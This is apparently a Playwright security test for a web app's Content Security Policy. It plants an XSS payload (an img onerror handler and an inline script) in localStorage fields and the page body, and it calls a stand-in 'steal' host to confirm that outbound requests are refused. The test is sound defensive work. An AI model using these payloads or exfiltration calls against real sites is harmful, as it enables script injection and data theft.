import type { Page, Route } from '@playwright/test';
import { expect, test, visibleScreen } from './fixtures';
import { onScreen, openSignedIn } from './screens';

const PLANTED = `<img src="/none.png" onerror="window.__planted=(window.__planted||0)+1"><script>window.__planted=1</script>`;
const APP_SCRIPT = /\/assets\/index-[^/]+\.js$/;

/** Policy reports of the page, from its first script on. */
async function collectViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const reports: string[] = [];
    Object.assign(window, { __violations: reports });
    document.addEventListener('securitypolicyviolation', (event) => reports.push(event.effectiveDirective));
  });
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
const planted = (page: Page) => page.evaluate(() => (window as unknown as { __planted?: number }).__planted ?? 0);

/** Puts markup into every text the page reads from storage: the agent's record and each field of each kept row. */
async function plantInStorage(page: Page): Promise<void> {
  await page.evaluate((markup) => {
    const user = JSON.parse(localStorage.getItem('kelvora:user')!) as Record<string, unknown>;
    for (const field of ['wx_UnionID', 'CodemNum', 'Mobile', 'nickName']) user[field] = markup;
    localStorage.setItem('kelvora:user', JSON.stringify(user));
    const key = Object.keys(localStorage).find((k) => k.startsWith('kelvora:homeList:'))!;
    const kept = JSON.parse(localStorage.getItem(key)!) as { list: { data: Record<string, unknown>[] } };
    for (const row of kept.list.data)
      for (const field of Object.keys(row)) if (typeof row[field] === 'string' && field !== 'FanDianUserId') row[field] = markup;
    localStorage.setItem(key, JSON.stringify(kept));
  }, PLANTED);
}

test.describe('the page policy', () => {
  test('markup planted in every stored value the page reads shows as text and runs nothing, before and after the app', async ({ page }) => {
    await collectViolations(page);
    await openSignedIn(page);
    const list = visibleScreen(page).getByRole('region', { name: '门店列表' });
    await expect(list).toHaveAttribute('data-rows', '20');
    await expect.poll(() => page.evaluate(() => Object.keys(localStorage).some((k) => k.startsWith('kelvora:homeList:')))).toBe(true);
    await plantInStorage(page);

    let release = () => {};
    const held = new Promise<void>((resolve) => (release = resolve));
    // The app's script and the fresh page 1 wait: what shows is the page's own drawing of the kept rows.
    for (const address of [APP_SCRIPT, /\/api\/agentShop\.ashx/]) {
      await page.route(address, async (route: Route) => {
        await held;
        await route.continue();
      });
    }
    await page.reload({ waitUntil: 'commit' });
    // The kept rows, drawn by the page from data: the planted markup is their text.
    await expect(list.getByText(PLANTED).first()).toBeVisible();
    expect(await planted(page)).toBe(0);
    release();
    await onScreen(page, 'pages/home/home');
    await expect(list).toHaveAttribute('data-rows', '20');
    expect(await planted(page)).toBe(0);
  });

  test('markup that reaches the page runs nothing and reports; nothing connects elsewhere', async ({ page, baseURL }) => {
    await collectViolations(page);
    const response = await page.goto('/');
    expect(response?.headers()['content-security-policy']).toContain("object-src 'none'");
    await onScreen(page, 'pages/login/login');

    await page.evaluate((markup) => document.body.insertAdjacentHTML('beforeend', markup), PLANTED);
    await expect.poll(() => violations(page)).toContain('script-src-attr');
    expect(await planted(page)).toBe(0);

    const sent = await page.evaluate(() =>
      fetch('http://kelvora-elsewhere.invalid/steal', { cache: 'no-store' }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    expect(sent).toBe('refused');
    await expect.poll(() => violations(page)).toContain('connect-src');
    // The app's own requests still go out.
    expect(await page.evaluate((origin) => fetch(`${origin}/api/integral.ashx`, { cache: 'no-store' }).then((r) => r.status), baseURL)).toBe(200);
  });
});
